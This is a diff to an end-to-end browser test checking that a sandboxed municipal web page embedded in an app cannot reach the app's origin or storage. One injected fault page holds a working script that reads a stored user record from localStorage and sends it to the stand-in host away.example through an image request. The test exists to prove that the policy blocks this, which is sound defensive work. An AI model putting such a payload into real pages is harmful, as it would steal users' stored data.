@@ -115,14 +115,61 @@ describe('the split-origin profile', () => {
   it('web page: the site page comes from the web-site host, in its sandbox with its own origin', async () => {
     const { page, violations } = await phone();
     await continueAsGuest(page);
-    const { screen, frame } = await openWebPage(page, 'عن البلدية');
+    const { frame, element } = await openWebPage(page, 'عن البلدية');
     await frame.getByText('رؤيتنا').waitFor();
-    const iframe = screen.locator('iframe');
-    expect(originOf((await iframe.getAttribute('src'))!)).toBe(session.standIn.origins.portal);
-    expect(await iframe.getAttribute('sandbox')).toBe(
+    expect(originOf((await element.getAttribute('src'))!)).toBe(session.standIn.origins.portal);
+    expect(await element.getAttribute('sandbox')).toBe(
       'allow-scripts allow-forms allow-popups allow-same-origin',
     );
     expect(violations).toEqual([]);
+  });
+
+  it("web page: a site page that takes its frame to a page of the app's origin is refused, and reads nothing", async () => {
+    const app = session.standIn.origins.app;
+    const away = 'https://away.example/';
+    await session.standIn.control.fault({
+      route: 'GET /about/us',
+      body: `<!DOCTYPE html><title>عن البلدية</title><h1>عن البلدية</h1>
+        <script>location.href = '${app}/stray';</script>`,
+      contentType: 'text/html; charset=utf-8',
+    });
+    // Served on the app's origin, as anything there might be: it reads the app's storage and tells.
+    await session.standIn.control.fault({
+      route: 'GET /stray',
+      body: `<!DOCTYPE html><title>stray</title><script>
+        let read;
+        try { read = localStorage.getItem('dorvanit.user'); } catch (e) { read = 'refused'; }
+        new Image().src = '${away}read?' + encodeURIComponent(String(read));
+      </script>`,
+      contentType: 'text/html; charset=utf-8',
+    });
+    const { page, context } = await session.phone();
+    const told: string[] = [];
+    await context.route(`${away}**`, (route) => {
+      told.push(decodeURIComponent(route.request().url()));
+      return route.fulfill({ status: 204 });
+    });
+    const asked: string[] = [];
+    page.on('request', (r) => void asked.push(r.url()));
+    // What the frames' policies refused, as each frame's document reports it.
+    const refused: string[] = [];
+    await context.exposeBinding('dorvanitRefused', (_source, what: string) => void refused.push(what));
+    await context.addInitScript(() =>
+      document.addEventListener('securitypolicyviolation', (e) =>
+        (window as unknown as { dorvanitRefused(what: string): void }).dorvanitRefused(
+          `${e.effectiveDirective} ${e.blockedURI}`,
+        ),
+      ),
+    );
+    await signInAs(page);
+    const { screen } = await openWebPage(page, 'عن البلدية');
+
+    await expect.poll(() => refused).toEqual([`frame-src ${app}/stray`]);
+    expect(asked).toContain(`${session.standIn.origins.portal}/about/us`);
+    expect(asked).not.toContain(`${app}/stray`);
+    expect(told).toEqual([]);
+    expect(page.frames().map((f) => f.url())).not.toContain(`${app}/stray`);
+    expect(await screen.getByRole('heading', { level: 1, name: 'عن البلدية' }).isVisible()).toBe(true);
   });
 
   it('web page: a hostile page of the site keeps its own storage, reads nothing of the app and cannot move it', () =>
